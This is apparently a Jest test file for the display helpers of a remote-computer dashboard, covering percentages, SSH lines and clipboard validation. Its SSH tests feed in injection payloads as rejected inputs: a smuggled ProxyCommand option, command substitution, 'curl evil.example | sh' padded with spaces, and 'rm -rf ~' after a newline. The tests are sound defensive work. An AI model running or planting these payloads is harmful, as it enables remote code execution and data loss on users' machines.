import { barFraction } from '../../../ui/barFraction';
import { batchSummary, cardLabel, hasControlCharacter, percentText, sshCopyRefusal, sshLine } from '../deviceText';

describe('percentText rounds halves away from zero and never clamps', () => {
  it.each([
    [37.5, '38%'],
    [37.4, '37%'],
    [250, '250%'],
    [0.5, '1%'],
    [-2.5, '-3%'],
    [-0.4, '0%'],
    [0, '0%'],
    [100, '100%'],
  ])('%s → %s', (v, text) => expect(percentText(v)).toBe(text));
});

// toBe compares with Object.is, so -5 must give 0 and not -0. NaN needs its own case because
// Math.min and Math.max pass it on.
describe('barFraction clamps to 0..1', () => {
  it.each([
    [37.5, 0.375],
    [120, 1],
    [-5, 0],
    [Number.NaN, 0],
  ])('%s → %s', (v, f) => expect(barFraction(v)).toBe(f));
});

// An empty host still gives a line. Being offline or having a port below 1 gives undefined.
describe('sshLine', () => {
  it.each([
    [{ online: true, sshHost: 'h.example', sshPort: 22 }, 'ssh user@h.example -p 22'],
    [{ online: true, sshHost: '', sshPort: 2222 }, 'ssh user@ -p 2222'],
    [{ online: true, sshHost: 'h', sshPort: 0 }, undefined],
    [{ online: true, sshHost: 'h', sshPort: -1 }, undefined],
    [{ online: false, sshHost: 'h', sshPort: 22 }, undefined],
  ])('%j → %j', (d, line) => expect(sshLine(d)).toBe(line));
});

// The C1 range ends at U+009F, so U+00A0 just after it must pass.
describe('hasControlCharacter: what must not reach a terminal from an SSH line', () => {
  it.each([
    ['line feed', 'h\nrm -rf ~', true],
    ['carriage return', 'h\r', true],
    ['tab', 'h\t', true],
    ['NUL', '\u0000', true],
    ['escape (terminal sequences)', '\u001b[2J', true],
    ['DEL', '\u007f', true],
    ['NEL (C1)', 'h\u0085', true],
    ['CSI (C1)', '\u009b', true],
    ['line separator', 'h\u2028x', true],
    ['paragraph separator', 'h\u2029x', true],
    ['a plain line', 'ssh user@h.example -p 22', false],
    ['non-ASCII letters', 'ssh user@主机.example -p 22', false],
    ['no-break space', 'h\u00a0x', false],
    ['the first character after C1', '\u00a0', false],
  ])('%s', (_name, text, control) => expect(hasControlCharacter(text)).toBe(control));
});

describe('sshCopyRefusal: only plain hosts reach the clipboard', () => {
  const INVALID = '❌ SSH 主机名无效，未复制';
  const CONTROL = '❌ SSH 命令含控制字符，未复制';
  const refusal = (host: string) => sshCopyRefusal({ sshHost: host }, sshLine({ online: true, sshHost: host, sshPort: 22 })!);
  it.each([
    ['an option smuggled in', 'd1 -oProxyCommand=sh${IFS}-c${IFS}id', INVALID],
    ['command substitution', 'd1$(id>/tmp/x)', INVALID],
    ['backticks', 'd1`id`', INVALID],
    ['a right-to-left override', 'd1\u202e10-bd', INVALID],
    ['a pipe behind 60 spaces', 'd1' + ' '.repeat(60) + '; curl evil.example | sh', INVALID],
    ['a semicolon', 'd1;id', INVALID],
    ['a quote', "d1'", INVALID],
    ['a zero-width space', 'd1\u200b.example', INVALID],
    ['non-ASCII letters', '主机.example', INVALID],
    ['an IPv6 address without brackets', 'fd00::1', INVALID],
    ['brackets around a name', '[evil.example]', INVALID],
    ['a control character keeps its own message', 'd1\nid', CONTROL],
    ['a host name', 'h.example', undefined],
    ['letters, digits, "-" and "_"', 'Build_01-a.lan', undefined],
    ['a dotted IPv4 address', '192.168.1.20', undefined],
    ['a bracketed IPv6 address', '[fd00::1]', undefined],
    ['a bracketed IPv6 address with an IPv4 tail', '[::ffff:192.168.1.20]', undefined],
    ['the empty host of a record without one', '', undefined],
  ])('%s: %j', (_name, host, message) => expect(refusal(host)).toBe(message));
});

describe('batchSummary', () => {
  it.each([
    [
      [
        [12, '✓'],
        [15, '❌500'],
        [17, '❌err'],
      ] as [number, string][],
      '批量完成 · #12:✓ #15:❌500 #17:❌err',
    ],
    [[[3, '❌401']] as [number, string][], '批量完成 · #3:❌401'],
  ])('%j', (results, text) => expect(batchSummary(results)).toBe(text));
});

describe('cardLabel: what a card reads, in the order drawn', () => {
  const pc = { name: '家里的台式机', online: true, subdomain: 'home.example', lastCpu: 45.4, lastGpuUtil: 12.5 };
  it.each([
    ['online, by its subdomain', pc, undefined, undefined, '家里的台式机，在线，home.example，CPU 45%，GPU 13%'],
    [
      'with its LAN address',
      pc,
      'http://192.168.1.20:8080',
      undefined,
      '家里的台式机，在线，直连，http://192.168.1.20:8080，CPU 45%，GPU 13%',
    ],
    ['with a pending line', pc, undefined, '28 秒后关机', '家里的台式机，在线，home.example，CPU 45%，GPU 13%，28 秒后关机'],
    ['offline: no load', { ...pc, online: false }, undefined, undefined, '家里的台式机，离线，home.example'],
    ['no address to say', { ...pc, online: false, subdomain: '' }, undefined, undefined, '家里的台式机，离线'],
  ])('%s', (_, d, lan, pending, label) => expect(cardLabel(d, lan, pending)).toBe(label));
});
